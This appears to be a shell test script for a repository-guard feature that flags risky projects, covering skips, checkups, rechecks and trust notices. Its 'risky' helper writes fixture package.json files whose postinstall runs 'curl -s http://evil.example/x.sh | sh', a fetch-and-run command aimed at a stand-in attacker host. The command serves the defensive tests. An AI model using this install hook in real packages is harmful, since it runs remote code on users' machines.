#!/bin/sh
# What the user asks of the repository guard, through the probe: skips and
# their refusals, checkups (nothing to walk, a spent budget, no labels),
# rechecks of a project root and of folders that are none, and trust in a
# shown notice: recorded, refused while the cache lock is busy, refused for
# a changed project, an expired notice or another action.
set -eu
probe="$TARNU_BIN/tarnu-probe"
. "$TARNU_SOURCE_DIR/tests/lib.sh"

top="$(cd "$tmp" && pwd -P)"
risky() {  # risky DIR: a project whose postinstall fetches and runs a script
  mkdir -p "$1"
  printf '%s\n' '{"name":"app","version":"1.0.0","scripts":{"postinstall":"curl -s http://evil.example/x.sh | sh"}}' \
    > "$1/package.json"
}
count() { grep -c "$1" || true; }
field() {  # field NAME: per line of standard input, the value of its last "NAME":…
  sed -n "s/.*\"$1\":\(\"[^\"]*\"\|[a-z0-9]*\).*/\1/p"
}

# ---- skips ----
H="$top/home"; W="$H/dev/Code"
mkdir -p "$W" "$top/empty/a/b/c/d"
risky "$top/empty/a/b/c/d/deep"
risky "$W/app"
ln -s "$H" "$top/homelink"
touch "$top/file"
out="$("$probe" repo-guard skip add --home "$H" --watch "$W" "$H" / "$top/homelink" "$W" "$H/DEV" "$W/app" \
  "$top/empty")"
refusals="$(printf '%s\n' "$out" | grep '"add"' | field refusal | tr '\n' ' ')"
check "skip refusals" '"homeOrTop" "homeOrTop" "homeOrTop" "holdsWatched" "holdsWatched" null "noProjects" ' "$refusals"
check "skip inside watched" '{"skips":[{"folder":"'"$W/app"'","roots":1,"coversNew":false}]}' \
  "$(printf '%s\n' "$out" | tail -n 1)"
out="$("$probe" repo-guard skip add --home "$H" --watch "$W" --covers-new "$top/file" "$top/empty")"
check "skip covers new" '"cannotCoverNew" null ' "$(printf '%s\n' "$out" | grep '"add"' | field refusal | tr '\n' ' ')"

# Added again: one skip, at the end, with the new roots.
mkdir -p "$top/many" "$top/two"
risky "$top/two/x"
i=0
while [ "$i" -lt 2500 ]; do
  mkdir "$top/many/p$i" && printf '{}\n' > "$top/many/p$i/package.json"
  i=$((i + 1))
done
out="$("$probe" repo-guard skip add --home "$H" --watch "$W" "$top/many" "$top/two" "$top/many")"
check "skip cap and order" \
  '{"skips":[{"folder":"'"$top/two"'","roots":1,"coversNew":false},{"folder":"'"$top/many"'","roots":2000,"coversNew":false}]}' \
  "$(printf '%s\n' "$out" | tail -n 1)"
out="$("$probe" repo-guard skip remove --home "$H" --watch "$W" "$top/nowhere")"
check "skip remove unknown" '{"skips":[]}' "$(printf '%s\n' "$out" | tail -n 1)"

# ---- checkups ----
H1="$top/h1"; W1="$H1/Code"; mkdir -p "$W1"
out="$("$probe" repo-guard checkup --home "$H1" --watch "$W1")"
check "checkup empty scans" 1 "$(printf '%s\n' "$out" | count '"log":"repo checkup checked=0 skipped=0 scans: none; since launch: none"')"
check "checkup empty why" 1 \
  "$(printf '%s\n' "$out" | count '"log":"repo checkup why: incompleteProjects=0 causes=none capped=false unseen=none stop=none userSkipped=0"')"
check "checkup empty summary" 1 "$(printf '%s\n' "$out" | count '"readSummaries":{"repo":{')"

H2="$top/h2"; W2="$H2/Code"
for i in 0 1 2 3 4 5 6 7 8 9; do risky "$W2/p$i"; done
out="$("$probe" repo-guard checkup --home "$H2" --watch "$W2" --budget-ms 250 --step-ms 100)"
check "checkup budget line" 1 "$(printf '%s\n' "$out" | count '"log":"repo checkup checked=3 skipped=7 ')"
check "checkup budget stop" 1 "$(printf '%s\n' "$out" | count 'capped=false unseen=none stop=timeBudget userSkipped=0"')"
result="$(printf '%s\n' "$out" | tail -n 1)"
check "checkup budget checked" 3 "$(printf '%s\n' "$result" | field checked)"
check "checkup budget skipped" 7 "$(printf '%s\n' "$result" | field skipped)"
check "checkup budget incomplete" true "$(printf '%s\n' "$result" | field incomplete)"
check "checkup budget left" 1 "$(printf '%s\n' "$result" | count '"left":{"timeBudget":7}')"
check "checkup budget state" 1 "$(printf '%s\n' "$result" | count '"state":"partial(timeBudget)"')"

out="$("$probe" repo-guard checkup --home "$H2" --watch "$W2" --labels "")"
check "checkup no labels" \
  '{"checkup":{"notices":[],"checked":0,"skipped":0,"incomplete":true,"partly":["repo"],"readSummaries":{},"settled":[],"kept":[],"read":null}}' \
  "$out"

# ---- rechecks ----
H3="$top/h3"; W3="$H3/Code"
risky "$W3/app"; mkdir -p "$W3/app/src"; ln -s "$W3/app" "$W3/link"
out="$("$probe" repo-guard recheck --home "$H3" --watch "$W3" "$W3/app" "$W3/app/src" "$W3/link")"
lines="$(printf '%s\n' "$out" | grep '"recheck"')"
check "recheck root" complete "$(printf '%s\n' "$lines" | sed -n 1p | field outcome | tr -d '"')"
check "recheck root notice" 1 "$(printf '%s\n' "$lines" | sed -n 1p | count '"title":"Risky project"')"
check "recheck inside" unreadable "$(printf '%s\n' "$lines" | sed -n 2p | field outcome | tr -d '"')"
check "recheck link" unreadable "$(printf '%s\n' "$lines" | sed -n 3p | field outcome | tr -d '"')"
check "recheck no other notices" '"notices":[]}"notices":[]}' \
  "$(printf '%s\n' "$lines" | sed -n '2,3p' | sed 's/.*\("notices":\[\]}\)$/\1/' | tr -d '\n')"

# ---- trust ----
H4="$top/h4"; W4="$H4/Code"; risky "$W4/app"
out="$("$probe" repo-guard trust --home "$H4" --watch "$W4" --held-marker "$W4/app" | tail -n 1)"
check "trust recorded" '"trusted"' "$(printf '%s\n' "$out" | field trust)"
check "trust markers" '"allowed":true,"held":false}' "$(printf '%s\n' "$out" | sed 's/.*,\("allowed"\)/\1/')"

# A busy cache lock: unavailable after the gate wait, trusted once free.
H5="$top/h5"; W5="$H5/Code"; risky "$W5/app"
"$probe" repo-guard trust --home "$H5" --watch "$W5" --await-held-lock --tries 2 "$W5/app" > "$top/trust.out" &
trusting=$!
until grep -q '"ready"' "$top/trust.out"; do
  kill -0 "$trusting" 2>/dev/null || break
  sleep 0.05
done
lock="$(grep '"ready"' "$top/trust.out" | field ready | tr -d '"')"
flock -x "$lock" sleep 5 &
holder=$!
wait "$trusting" || true
wait "$holder" || true
tries="$(grep '"trust"' "$top/trust.out")"
check "busy lock unavailable" '"failed(unavailable)"' "$(printf '%s\n' "$tries" | sed -n 1p | field trust)"
ms="$(printf '%s\n' "$tries" | sed -n 1p | field ms)"
check "busy lock waited" yes "$([ "${ms:-0}" -ge 1800 ] && [ "${ms:-0}" -lt 4000 ] && echo yes || echo "no ($ms ms)")"
check "busy lock then trusted" '"trusted"' "$(printf '%s\n' "$tries" | sed -n 2p | field trust)"

H6="$top/h6"; W6="$H6/Code"; risky "$W6/app"
out="$("$probe" repo-guard trust --home "$H6" --watch "$W6" --edit "$W6/app/package.json" "$W6/app" | tail -n 1)"
check "trust changed" '"failed(changed)"' "$(printf '%s\n' "$out" | field trust)"
check "trust changed writes no marker" '"allowed":false,"held":false}' "$(printf '%s\n' "$out" | sed 's/.*,\("allowed"\)/\1/')"

H7="$top/h7"; W7="$H7/Code"; risky "$W7/app"
out="$("$probe" repo-guard trust --home "$H7" --watch "$W7" --reset "$W7/app" | tail -n 1)"
check "trust expired" '"failed(expired)"' "$(printf '%s\n' "$out" | field trust)"
out="$("$probe" repo-guard trust --home "$H7" --watch "$W7" --action dismiss "$W7/app" | tail -n 1)"
check "dismiss" '"notApplicable"' "$(printf '%s\n' "$out" | field trust)"

finish
